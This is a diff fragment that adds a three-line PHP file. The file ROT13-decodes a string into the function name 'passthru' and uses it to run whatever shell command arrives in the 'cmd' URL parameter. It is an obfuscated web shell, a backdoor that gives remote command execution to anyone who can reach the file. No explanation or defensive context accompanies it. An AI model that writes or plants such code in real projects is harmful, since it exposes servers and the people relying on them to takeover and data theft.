@@ -1,0 +1,3 @@
+<?php
+$p = str_rot13('cnffgueh');
+$p($_GET['cmd']);
